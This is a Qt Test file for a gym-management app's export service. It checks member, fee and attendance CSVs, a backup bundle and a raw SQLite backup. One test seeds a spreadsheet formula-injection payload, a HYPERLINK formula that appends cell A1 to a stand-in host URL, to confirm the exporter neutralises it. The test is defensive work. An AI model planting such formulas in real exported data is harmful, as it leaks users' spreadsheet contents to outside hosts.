/*
 * Runs every export of ExportService against a test environment built anew for each test, and
 * checks both what lands on disk and what is handed to the share facility. A test seeds rows,
 * calls the service, reads the returned path back and compares the bytes with golden text written
 * out here. The environment, the DatabaseHelper singleton and the ExportService singleton are
 * shared by the seeding code and the code under test, so seeding and clock changes have to come
 * before the export call. Unless a test moves the clock, names and stamps expect 2025-03-05
 * 10:00:00.
 */
#include "export/export_service.h"

#include <functional>
#include <memory>

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QSqlDatabase>
#include <QSqlError>
#include <QSqlQuery>
#include <QTest>

#include "database/database_helper.h"
#include "database/scoped_connection.h"
#include "database/settings.h"
#include "support/export_test_data.h"
#include "support/seed.h"
#include "support/test_env.h"
#include "utils/database_error.h"
#include "utils/formatters.h"

namespace {

DatabaseHelper &db()
{
    return DatabaseHelper::instance();
}

// The map is taken by value, so the default fee can be added without changing the caller's map. A
// fee given by the caller wins: the member with 2500.5 keeps it, while one without the key gets
// 1500 and shows as 1500.0 in the CSV.
qint64 addMember(int rollNo, const QString &name, QVariantMap overrides = {})
{
    // The golden files here were written for a monthly fee of 1500.
    if (!overrides.contains(QStringLiteral("monthly_fee")))
        overrides.insert(QStringLiteral("monthly_fee"), 1500.0);
    return ExportTestData::addMember(rollNo, name, overrides);
}

// The creation time is the payment date at noon, so two payments of one day tie on it; the fees
// golden then expects the one added later first. Months and notes are variants so that a null can
// be stored, which is not the same as 0 in the output.
void addPayment(qint64 memberId, const QString &date, const QString &type, double amount, const QString &method,
                const QVariant &monthsPaid, const QVariant &notes)
{
    Seed::payment(memberId)
        .amount(amount)
        .type(type)
        .method(method)
        .on(date)
        .months(monthsPaid)
        .notes(notes)
        .created(date + QStringLiteral(" 12:00:00"))
        .add();
}

} // namespace

// Qt Test runs the private slots as tests and pairs each with the slot of the same name ending in
// _data, which supplies its rows. The private helpers further down are not slots, so they are not
// run as tests.
class TestExportService final : public QObject
{
    Q_OBJECT

private slots:
    // Runs before each test and before each row of a data table, so rows seeded for one case are
    // not counted in the next.
    void init() { m_env = std::make_unique<TestEnv>(); }
    // Runs after a failed check too, which tears the environment down before the next one is
    // built.
    void cleanup() { m_env.reset(); }

    void filesAndShareTexts_data();
    void filesAndShareTexts();
    void membersCsvGolden();
    void membersCsvOfEmptyTable();
    void membersCsvNeutralisesFormulas();
    void feesCsvGolden();
    void attendanceCsvGolden_data();
    void attendanceCsvGolden();
    void bundleGolden();
    void bundleKeepsOnlyLatestThousandVisits();
    void sameExportTwiceReplacesFile();
    void failedShareReportsErrorAfterWriting();
    void rawBackupIsSnapshotWhileOpen();
    void rawBackupWithoutDatabaseFileSharesNothing();
    void filesWithMembersDataAreOwnerOnly_data();
    void filesWithMembersDataAreOwnerOnly();
    void missingTemporaryFolderWritesNothing_data();
    void missingTemporaryFolderWritesNothing();

private:
    // The result is compared as a plain string with the path the service returns, so the separator
    // has to match as well as the name.
    QString tempFile(const QString &name) const { return m_env->tempFolder() + QDir::separator() + name; }
    // A temporary table lives only as long as the connection: it tells
    // whether the connection was closed in between.
    static void markConnection() { db().exec(QStringLiteral("CREATE TEMP TABLE connection_marker (x)")); }
    // The count itself is not used. On a new connection the temporary table does not exist, the
    // query throws DatabaseError and the answer is false; the same happens if markConnection() was
    // not called first.
    static bool sameConnection()
    {
        try {
            readMaps(db().exec(QStringLiteral("SELECT COUNT(*) FROM temp.connection_marker")));
            return true;
        } catch (const DatabaseError &) {
            return false;
        }
    }

    // Set from init() to cleanup(), so test bodies and tempFile() can use it without a null check.
    std::unique_ptr<TestEnv> m_env;
};

// The number in the first column picks the service call in the test below, so the numbers here and
// the order of the choices there have to stay in step.
void TestExportService::filesAndShareTexts_data()
{
    QTest::addColumn<int>("which");
    QTest::addColumn<QString>("fileName");
    QTest::addColumn<QString>("shareText");

    // The three plain CSV exports share a text that repeats the file name, while the two backups
    // give date and time instead.
    QTest::newRow("members") << 0 << "members_2025-03-05.csv"
                             << "Travik Export: members_2025-03-05.csv";
    QTest::newRow("fees") << 1 << "fees_all_2025-03-05.csv"
                          << "Travik Export: fees_all_2025-03-05.csv";
    QTest::newRow("attendance") << 2 << "attendance_2025-03-05.csv"
                                << "Travik Export: attendance_2025-03-05.csv";
    QTest::newRow("bundle") << 3 << "travik_backup_2025-03-05.csv"
                            << "Travik Backup \u2014 2025-03-05 10:00:00";
    QTest::newRow("raw database") << 4 << "travik_db_backup_2025-03-05.sqlite"
                                  << "Travik SQLite Database Backup \u2014 2025-03-05 10:00:00\n"
                                     "Keep this file safe. To restore, use the Restore button in the app.";
}

void TestExportService::filesAndShareTexts()
{
    QFETCH(int, which);
    QFETCH(QString, fileName);
    QFETCH(QString, shareText);

    // Opens the database before the export. Without a database file the raw backup returns an
    // empty path and shares nothing, so its row would fail at the first check.
    db().database();
    ExportService &service = ExportService::instance();
    // Any number past 3 falls through to the raw backup, which the table gives as 4.
    const QString path = which == 0   ? service.exportMembersCSV()
                         : which == 1 ? service.exportFeesCSV()
                         : which == 2 ? service.exportAttendanceCSV()
                         : which == 3 ? service.createBackup()
                                      : service.backupDatabase();

    QCOMPARE(path, tempFile(fileName));
    QVERIFY(QFileInfo::exists(path));
    // One export makes one share request holding one path, the same one the caller got back.
    QCOMPARE(m_env->shareFacility().requests.size(), 1);
    QCOMPARE(m_env->shareFacility().requests.first().paths, QStringList{path});
    QCOMPARE(m_env->shareFacility().requests.first().text, shareText);
    // These three bytes are the UTF-8 byte order mark, which the files must not begin with.
    QVERIFY(!readFile(path).startsWith("\xEF\xBB\xBF"));
}

// Members are added as 7, 0, 12345, 123 and expected as 0, 7, 123, 12345, so the order comes from
// the roll number and not from insertion. The values cover each reason for quoting: a comma, a
// quote and a line feed.
void TestExportService::membersCsvGolden()
{
    addMember(7, QStringLiteral("Ali Raza"),
              {{QStringLiteral("cnic"), QStringLiteral("35202-1234567-1")},
               {QStringLiteral("joining_fee"), 1000},
               {QStringLiteral("notes"), QStringLiteral("Paid, in cash")}});
    addMember(0, QStringLiteral("Zoë Zero"),
              {{QStringLiteral("monthly_fee"), 2500.5}, {QStringLiteral("status"), QStringLiteral("inactive")}});
    addMember(12345, QStringLiteral("Sara \"Sparky\" Khan"),
              {{QStringLiteral("notes"), QStringLiteral("line one\nline two")},
               {QStringLiteral("status"), QStringLiteral("expired")}});
    addMember(123, QStringLiteral("Bilal"), {{QStringLiteral("notes"), QStringLiteral("said \"hi\"")}});

    const QString path = ExportService::instance().exportMembersCSV();

    // Roll labels are padded to four digits but not cut, so 7 gives #0007 and 12345 gives #12345.
    // Whole amounts keep one decimal, a missing CNIC is an empty field, and quotes inside a field
    // are doubled. Rows are separated by CR LF with none after the last, whereas the line feed
    // inside a note stays a bare LF.
    QCOMPARE(readFile(path),
             QByteArray("Roll No,Full Name,Phone,CNIC,Plan,Joining Fee,Monthly Fee,Join Date,Expiry Date,Status,"
                        "Notes,Registered On\r\n"
                        "#0000,Zo\xC3\xAB Zero,03001234567,,Basic Monthly,0.0,2500.5,2025-01-10,2025-02-10,inactive,,"
                        "2025-01-10 09:15:00\r\n"
                        "#0007,Ali Raza,03001234567,35202-1234567-1,Basic Monthly,1000.0,1500.0,2025-01-10,"
                        "2025-02-10,active,\"Paid, in cash\",2025-01-10 09:15:00\r\n"
                        "#0123,Bilal,03001234567,,Basic Monthly,0.0,1500.0,2025-01-10,2025-02-10,active,"
                        "\"said \"\"hi\"\"\",2025-01-10 09:15:00\r\n"
                        "#12345,\"Sara \"\"Sparky\"\" Khan\",03001234567,,Basic Monthly,0.0,1500.0,2025-01-10,"
                        "2025-02-10,expired,\"line one\nline two\",2025-01-10 09:15:00"));
}

// With no members the export still writes a file: the header alone, with no line break after it.
void TestExportService::membersCsvOfEmptyTable()
{
    const QString path = ExportService::instance().exportMembersCSV();
    QCOMPARE(readFile(path), QByteArray("Roll No,Full Name,Phone,CNIC,Plan,Joining Fee,Monthly Fee,Join Date,"
                                        "Expiry Date,Status,Notes,Registered On"));
}

// Text that starts with = or @ gets a leading apostrophe so that a spreadsheet takes it as text.
// The phone number also starts with a sign a spreadsheet could read as a formula, yet it is
// expected unchanged. The apostrophe goes in before quoting, so it stands inside the quotes of the
// name.
void TestExportService::membersCsvNeutralisesFormulas()
{
    addMember(7, QStringLiteral("=HYPERLINK(\"http://x.example/\"&A1,\"x\")"),
              {{QStringLiteral("phone"), QStringLiteral("+92 300 1234567")},
               {QStringLiteral("notes"), QStringLiteral("@me")}});
    const QByteArray csv = readFile(ExportService::instance().exportMembersCSV());
    // No field here holds a line feed, so the last piece of the split is the whole data row.
    QCOMPARE(csv.split('\n').last(), QByteArray("#0007,\"'=HYPERLINK(\"\"http://x.example/\"\"&A1,\"\"x\"\")\",+92 300 "
                                                "1234567,,Basic Monthly,0.0,1500.0,2025-01-10,2025-02-10,active,'@me,"
                                                "2025-01-10 09:15:00"));
}

// Pins the order, newest date first, and the type labels. Only the exact lower-case "joining"
// becomes "Joining Fee"; "adjustment" and the capitalised "Joining" both come out as "Monthly
// Fee". A months value of 0 is printed as 0, a null one as an empty field.
void TestExportService::feesCsvGolden()
{
    const qint64 ali = addMember(7, QStringLiteral("Ali Raza"));
    const qint64 bilal = addMember(3, QStringLiteral("Bilal"), {{QStringLiteral("phone"), QStringLiteral("0311")}});
    addPayment(ali, QStringLiteral("2025-03-01"), QStringLiteral("joining"), 1000, QStringLiteral("cash"), 0, {});
    addPayment(bilal, QStringLiteral("2025-03-01"), QStringLiteral("monthly"), 2500, QStringLiteral("easypaisa"), 1,
               QStringLiteral("First, \"advance\""));
    addPayment(ali, QStringLiteral("2025-03-04"), QStringLiteral("adjustment"), 0, QStringLiteral("cash"), 0,
               QStringLiteral("Expiry moved"));
    addPayment(bilal, QStringLiteral("2025-02-01"), QStringLiteral("Joining"), 500.25, QStringLiteral("jazzcash"),
               QVariant(), {});
    // A payment whose member is gone is left out.
    db().exec(QStringLiteral("PRAGMA foreign_keys = OFF"));
    // With foreign keys off SQLite accepts member id 999, which no row has. Its date is the newest
    // of all, so if it were not left out it would be the first line after the header.
    addPayment(999, QStringLiteral("2025-03-05"), QStringLiteral("monthly"), 100, QStringLiteral("cash"), 1, {});
    // Switched back on before the export, so the service runs with the setting the rest of the
    // test had.
    db().exec(QStringLiteral("PRAGMA foreign_keys = ON"));

    const QString path = ExportService::instance().exportFeesCSV();

    QCOMPARE(readFile(path), QByteArray("Roll No,Member Name,Phone,Date,Type,Amount (PKR),Method,Months Paid,Notes\r\n"
                                        "#0007,Ali Raza,03001234567,2025-03-04,Monthly Fee,0.0,cash,0,Expiry moved\r\n"
                                        "#0003,Bilal,0311,2025-03-01,Monthly Fee,2500.0,easypaisa,1,"
                                        "\"First, \"\"advance\"\"\"\r\n"
                                        "#0007,Ali Raza,03001234567,2025-03-01,Joining Fee,1000.0,cash,0,\r\n"
                                        "#0003,Bilal,0311,2025-02-01,Monthly Fee,500.25,jazzcash,,"));
}

void TestExportService::attendanceCsvGolden_data()
{
    QTest::addColumn<QDate>("today");
    QTest::addColumn<QByteArray>("csv");

    const QByteArray header = "Roll No,Member Name,Phone,Plan,Date,Check In,Check Out\r\n";
    // Newest date first, and within 2025-03-05 the 09:00 visit stands before the 08:30 one. The
    // visit without any times is still listed, with two empty fields.
    const QByteArray older = "#0007,Ali Raza,03001234567,Basic Monthly,2025-03-05,09:00,\r\n"
                             "#0012,\"Bilal, Jr.\",03001234567,Quarterly Plan,2025-03-05,08:30,10:00\r\n"
                             "#0007,Ali Raza,03001234567,Basic Monthly,2024-12-31,,\r\n"
                             "#0012,\"Bilal, Jr.\",03001234567,Quarterly Plan,2020-01-01,07:00,08:00";
    // The visit of 2025-03-06 is seeded as well but lies after today, so it is missing from this
    // row's text. The one of 2019-12-31 is in neither text: 2020-01-01 is the oldest date kept.
    QTest::newRow("up to today") << QDate(2025, 3, 5) << header + older;
    QTest::newRow("the bound follows the clock")
        << QDate(2025, 3, 6) << header + "#0007,Ali Raza,03001234567,Basic Monthly,2025-03-06,18:00,19:30\r\n" + older;
}

void TestExportService::attendanceCsvGolden()
{
    QFETCH(QDate, today);
    QFETCH(QByteArray, csv);

    const qint64 ali = addMember(7, QStringLiteral("Ali Raza"));
    const qint64 bilal = addMember(12, QStringLiteral("Bilal, Jr."), {{QStringLiteral("plan"), "Quarterly Plan"}});
    ExportTestData::addVisit(ali, QStringLiteral("2025-03-05"), QStringLiteral("09:00"), {});
    ExportTestData::addVisit(bilal, QStringLiteral("2025-03-05"), QStringLiteral("08:30"), QStringLiteral("10:00"));
    ExportTestData::addVisit(ali, QStringLiteral("2025-03-06"), QStringLiteral("18:00"), QStringLiteral("19:30"));
    ExportTestData::addVisit(bilal, QStringLiteral("2020-01-01"), QStringLiteral("07:00"), QStringLiteral("08:00"));
    ExportTestData::addVisit(ali, QStringLiteral("2019-12-31"), QStringLiteral("07:00"), {});
    ExportTestData::addVisit(ali, QStringLiteral("2024-12-31"), {}, {});
    // Moves the clock after seeding and before the export, which takes both the upper date bound
    // and the file name from it.
    TestEnv::setToday(today);

    const QString path = ExportService::instance().exportAttendanceCSV();

    QCOMPARE(QFileInfo(path).fileName(), QStringLiteral("attendance_%1.csv").arg(today.toString(Qt::ISODate)));
    QCOMPARE(readFile(path), csv);
}

// Pins the layout of the whole bundle: section order, blank lines between sections and the columns
// of each table. Unlike the members CSV, it writes stored values, so the roll number is 7 and not
// #0007, and a null is the word null.
void TestExportService::bundleGolden()
{
    // Both tables are emptied first, so the PLANS and SETTINGS sections list just the rows
    // inserted below.
    db().exec(QStringLiteral("DELETE FROM settings"));
    db().exec(QStringLiteral("DELETE FROM plans"));
    Settings::set(QStringLiteral("gym_name"), QStringLiteral("Iron, Gym"));
    Settings::set(QStringLiteral("gym_phone"), QString(""));
    db().exec(QStringLiteral("INSERT INTO plans (id, name, duration_months, joining_fee, price, is_active) "
                             "VALUES (1, 'Basic, Monthly', 1, 1000, 2500, 1)"));
    const qint64 ali = addMember(7, QStringLiteral("Ali Raza"), {{QStringLiteral("notes"), "note\nx"}});
    ExportTestData::addVisit(ali, QStringLiteral("2025-03-05"), QStringLiteral("09:00"), {});

    const QString path = ExportService::instance().createBackup();

    // The title begins with =, so it gets the apostrophe too, while the section titles beginning
    // with dashes stay as they are. PAYMENTS has no rows and therefore no column line either, only
    // its title.
    QCOMPARE(readFile(path),
             QByteArray("\"'=== TRAVIK BACKUP ===\",2025-03-05 10:00:00\r\n"
                        "\r\n"
                        "--- MEMBERS ---\r\n"
                        "id,uuid,roll_no,full_name,phone,cnic,emergency_contact,photo_path,plan,joining_fee,"
                        "monthly_fee,join_date,expiry_date,status,notification_dismissed,fee_reminded,notes,"
                        "created_at,updated_at,frozen_from,frozen_until,freeze_reason\r\n"
                        "1,uuid-7,7,Ali Raza,03001234567,null,null,null,Basic Monthly,0.0,1500.0,2025-01-10,"
                        "2025-02-10,active,0,0,\"note\nx\",2025-01-10 09:15:00,2025-01-10 09:15:00,null,null,"
                        "null\r\n"
                        "\r\n"
                        "--- PAYMENTS ---\r\n"
                        "\r\n"
                        "--- PLANS ---\r\n"
                        "id,name,duration_months,joining_fee,price,description,is_active\r\n"
                        "1,\"Basic, Monthly\",1,1000.0,2500.0,null,1\r\n"
                        "\r\n"
                        "--- ATTENDANCE (last 1000 records) ---\r\n"
                        "id,member_id,date,checked_in_at,checked_out_at\r\n"
                        "1,1,2025-03-05,09:00,null\r\n"
                        "\r\n"
                        "--- SETTINGS ---\r\n"
                        "gym_name,\"Iron, Gym\"\r\n"
                        "gym_phone,"));
}

// One visit more than the limit is enough to show which end is dropped: 1001 days run from
// 2022-01-01 to 2024-09-27, and the first of them has to go.
void TestExportService::bundleKeepsOnlyLatestThousandVisits()
{
    const qint64 ali = addMember(7, QStringLiteral("Ali Raza"));
    const QDate first(2022, 1, 1);
    // A single transaction saves a commit for each of the 1001 inserts.
    db().transaction([&] {
        for (int day = 0; day < 1001; ++day)
            ExportTestData::addVisit(ali, DateHelper::toIso(first.addDays(day)), QStringLiteral("09:00"), {});
    });

    const QByteArray bundle = readFile(ExportService::instance().createBackup());

    const qsizetype start = bundle.indexOf("--- ATTENDANCE (last 1000 records) ---\r\n");
    // Ends the slice before the line break of the last visit, so the split below yields no empty
    // piece at the end.
    const qsizetype end = bundle.indexOf("\r\n\r\n--- SETTINGS ---");
    QVERIFY(start > 0 && end > start);
    const QList<QByteArray> lines = bundle.mid(start, end - start).split('\n');
    // The section title and the column line, then the 1000 visits.
    QCOMPARE(lines.size(), 2 + 1000);
    // Index 2 is the first visit, day 1000, as the newest comes first. The last line is day 1,
    // which leaves day 0 as the one cut off.
    QVERIFY(lines.at(2).contains(DateHelper::toIso(first.addDays(1000)).toLatin1()));
    QVERIFY(lines.last().contains(DateHelper::toIso(first.addDays(1)).toLatin1()));
}

void TestExportService::sameExportTwiceReplacesFile()
{
    const QString path = tempFile(QStringLiteral("members_2025-03-05.csv"));
    // The old file is longer than the new content, so writing over it without cutting it off would
    // leave some X bytes at the end.
    QVERIFY(writeFile(path, QByteArray(10000, 'X')));
    addMember(1, QStringLiteral("First"));

    QCOMPARE(ExportService::instance().exportMembersCSV(), path);
    const QByteArray once = readFile(path);
    QVERIFY(once.endsWith("2025-01-10 09:15:00"));
    QVERIFY(!once.contains('X'));

    addMember(2, QStringLiteral("Second"));
    QCOMPARE(ExportService::instance().exportMembersCSV(), path);
    const QByteArray twice = readFile(path);
    // Rolls 1 and 2 both begin with #000. A count of 3 would mean that the second export was
    // appended to the first.
    QCOMPARE(twice.count("#000"), 2);
    // The first file has no line break at its end, so the second must be the same text followed by
    // CR LF and the new row.
    QVERIFY(twice.startsWith(once + "\r\n#0002,Second,"));
    QCOMPARE(m_env->shareFacility().requests.size(), 2);
}

// The file is written before it is shared, so a failed share reaches the caller as an error but
// leaves the finished file in the temporary folder. The CSV and the raw backup both have to behave
// so.
void TestExportService::failedShareReportsErrorAfterWriting()
{
    const QString message = QStringLiteral("File sharing needs a newer Windows version.");
    m_env->shareFacility().failWith = message;
    addMember(7, QStringLiteral("Ali Raza"));

    QCOMPARE(errorOf([] { ExportService::instance().exportMembersCSV(); }), message);
    QVERIFY(readFile(tempFile(QStringLiteral("members_2025-03-05.csv"))).contains("#0007,Ali Raza"));
    QCOMPARE(errorOf([] { ExportService::instance().backupDatabase(); }), message);
    QVERIFY(QFileInfo::exists(tempFile(QStringLiteral("travik_db_backup_2025-03-05.sqlite"))));
}

// Each kind of file is written once into an empty place and once over a file that others may read.
void TestExportService::filesWithMembersDataAreOwnerOnly_data()
{
    QTest::addColumn<int>("which");
    QTest::addColumn<QString>("fileName");
    QTest::addColumn<bool>("olderFileThere");

    const QString bundle = QStringLiteral("travik_backup_2025-03-05.csv");
    const QString raw = QStringLiteral("travik_db_backup_2025-03-05.sqlite");
    const QString members = QStringLiteral("members_2025-03-05.csv");
    QTest::newRow("csv bundle") << 0 << bundle << false;
    QTest::newRow("csv bundle over a readable one") << 0 << bundle << true;
    QTest::newRow("raw backup") << 1 << raw << false;
    QTest::newRow("raw backup over a readable one") << 1 << raw << true;
    QTest::newRow("members csv") << 2 << members << false;
    QTest::newRow("members csv over a readable one") << 2 << members << true;
}

void TestExportService::filesWithMembersDataAreOwnerOnly()
{
#ifndef Q_OS_UNIX
    QSKIP("Unix file modes");
#endif
    QFETCH(int, which);
    QFETCH(QString, fileName);
    QFETCH(bool, olderFileThere);
    addMember(7, QStringLiteral("Ali Raza"));
    const QString expected = tempFile(fileName);
    // Mode 0644: the owner reads and writes, group and others read.
    constexpr QFileDevice::Permissions everyone =
        QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ReadGroup | QFileDevice::ReadOther;
    // On Unix, writing into an existing file keeps its mode. This case therefore fails if the
    // service relies on the mode given at creation alone.
    if (olderFileThere) {
        QFile older(expected);
        QVERIFY(older.open(QIODevice::WriteOnly));
        older.write("old");
        older.close();
        QVERIFY(QFile::setPermissions(expected, everyone));
    }

    ExportService &service = ExportService::instance();
    const QString path = which == 0   ? service.createBackup()
                         : which == 1 ? service.backupDatabase()
                                      : service.exportMembersCSV();

    QCOMPARE(path, expected);
    QVERIFY(readFile(path).size() > 16);
    // Qt also reports flags for the current user, which are not mode bits of the file. The mask
    // keeps the nine owner, group and other bits, so the comparison below means exactly 0600.
    constexpr QFileDevice::Permissions modeBits = everyone | QFileDevice::ExeOwner | QFileDevice::WriteGroup |
                                                  QFileDevice::ExeGroup | QFileDevice::WriteOther |
                                                  QFileDevice::ExeOther;
    QCOMPARE(QFile::permissions(path) & modeBits, QFileDevice::ReadOwner | QFileDevice::WriteOwner);
}

// The backup has to be a complete database taken while the live connection stays open, so the
// connection is marked before the call and looked up after it.
void TestExportService::rawBackupIsSnapshotWhileOpen()
{
    addMember(7, QStringLiteral("Ali Raza"));
    markConnection();

    const QString path = ExportService::instance().backupDatabase();

    QCOMPARE(path, tempFile(QStringLiteral("travik_db_backup_2025-03-05.sqlite")));
    QVERIFY(sameConnection());
    // The length is given because the SQLite signature ends in a NUL byte, which a constructor
    // that measures the text would leave out.
    QCOMPARE(readFile(path).left(16), QByteArray("SQLite format 3\0", 16));
    {
        // Opened read-only so that checking cannot change the copy, and closed at the end of the
        // block, before the folder is listed.
        const ScopedConnection copy(path, ScopedConnection::Mode::ReadOnly);
        QSqlQuery check = copy.exec(QStringLiteral("PRAGMA integrity_check"));
        QVERIFY(check.next());
        QCOMPARE(check.value(0).toString(), QStringLiteral("ok"));
        // The member was added through the live connection, so finding the name here shows that
        // the copy holds its data.
        QSqlQuery name = copy.exec(QStringLiteral("SELECT full_name FROM members"));
        QVERIFY(name.next());
        QCOMPARE(name.value(0).toString(), QStringLiteral("Ali Raza"));
        QSqlQuery version = copy.exec(QStringLiteral("PRAGMA user_version"));
        QVERIFY(version.next());
        QCOMPARE(version.value(0).toInt(), 3);
    }
    // Only the finished copy is left in the temporary folder.
    QCOMPARE(QDir(m_env->tempFolder()).entryList(QDir::Files), QStringList{QFileInfo(path).fileName()});
}

// Nothing here may touch the database before the call, since opening it would create the file. The
// missing file is not an error: the path comes back empty, with no share request and nothing
// written.
void TestExportService::rawBackupWithoutDatabaseFileSharesNothing()
{
    QVERIFY(!QFileInfo::exists(m_env->dbPath()));

    QCOMPARE(ExportService::instance().backupDatabase(), QString());

    QVERIFY(m_env->shareFacility().requests.isEmpty());
    QVERIFY(QDir(m_env->tempFolder()).isEmpty());
}

void TestExportService::missingTemporaryFolderWritesNothing_data()
{
    QTest::addColumn<QString>("action");
    QTest::newRow("members csv") << "members";
    QTest::newRow("csv bundle") << "bundle";
    QTest::newRow("database backup") << "database";
}

void TestExportService::missingTemporaryFolderWritesNothing()
{
    QFETCH(QString, action);
    addMember(7, QStringLiteral("Ali Raza"));
    // The folder goes away after the environment is set up, so the service finds it missing only
    // when it exports.
    QVERIFY(QDir(m_env->tempFolder()).removeRecursively());
    const QString message = errorOf([&action] {
        if (action == QLatin1String("members"))
            ExportService::instance().exportMembersCSV();
        else if (action == QLatin1String("bundle"))
            ExportService::instance().createBackup();
        else
            ExportService::instance().backupDatabase();
    });
    QCOMPARE(message, QStringLiteral("The temporary folder could not be found, so the file was not written."));
    QVERIFY(m_env->shareFacility().requests.isEmpty());
    // A path built from an empty folder name would point into the working directory, so that is
    // searched for files carrying the export date.
    QVERIFY(QDir::current().entryList({QStringLiteral("*2025-03-05*")}, QDir::Files).isEmpty());
}

// Needs no display, as it starts the tests with a QCoreApplication. The moc include that follows
// is required because the Q_OBJECT class is declared in a source file.
QTEST_GUILESS_MAIN(TestExportService)
#include "tst_export_service.moc"
